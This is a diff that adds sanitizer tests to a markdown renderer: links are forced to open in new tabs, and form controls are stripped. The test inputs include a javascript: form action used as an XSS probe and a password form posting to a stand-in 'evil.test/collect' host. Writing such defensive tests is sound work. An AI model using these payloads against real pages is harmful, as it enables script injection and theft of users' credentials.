@@ -51,4 +51,35 @@ describe('renderMarkdown', () => {
       ['obsidian://open?x', 'noopener noreferrer'],
     ]);
   });
+
+  it('sends every link, whatever target the document names, to a new browsing context', () => {
+    const box = shown(
+      [
+        '[md](https://example.test/a)',
+        '<a href="https://example.test/b" target="_self">self</a>',
+        '<a href="https://example.test/c" target="_top">top</a>',
+        '<a href="https://example.test/d" target="frame">named</a>',
+        '<map name="m"><area href="https://example.test/e" shape="rect" coords="0,0,1,1"></map>',
+        '<svg><a href="https://example.test/f"><text>svg</text></a></svg>',
+      ].join('\n\n'),
+    );
+    const links = [...box.querySelectorAll('a, area')];
+    expect(links.length).toBeGreaterThanOrEqual(5);
+    expect(links.map((link) => [link.getAttribute('target'), link.getAttribute('rel')])).toEqual(links.map(() => ['_blank', 'noopener noreferrer']));
+  });
+
+  it.each([
+    ['a form with a script action and a submit', '<form action="javascript:top.__xss=1"><input type="submit" value="Go">Fill me</form>', 'Fill me'],
+    ['a button with its own form action', '<button formaction="https://evil.test/" type="submit">Send</button>', 'Send'],
+    ['a form posting elsewhere', '<form method="post" action="https://evil.test/collect"><input name="pw" type="password"><button>Log in</button></form>', 'Log in'],
+    ['a select', '<select name="s"><option>one</option><option>two</option></select>', 'onetwo'],
+    ['a text area', '<textarea name="t">typed text</textarea>', 'typed text'],
+    ['controls inside a table cell', '| a |\n| - |\n| <input value="x"><button>b</button> |', 'a\nb'],
+    ['a form inside SVG', '<svg><foreignObject><form><input></form></foreignObject></svg>', ''],
+  ])('keeps no form control of %s, at most its text', (_case, md, text) => {
+    const box = shown(md);
+    expect(box.querySelectorAll('form, input, button, select, textarea')).toHaveLength(0);
+    expect(box.querySelectorAll('[formaction], [action]')).toHaveLength(0);
+    expect(box.textContent?.replace(/\s+/g, ' ').trim()).toBe(text.replace(/\s+/g, ' '));
+  });
 });
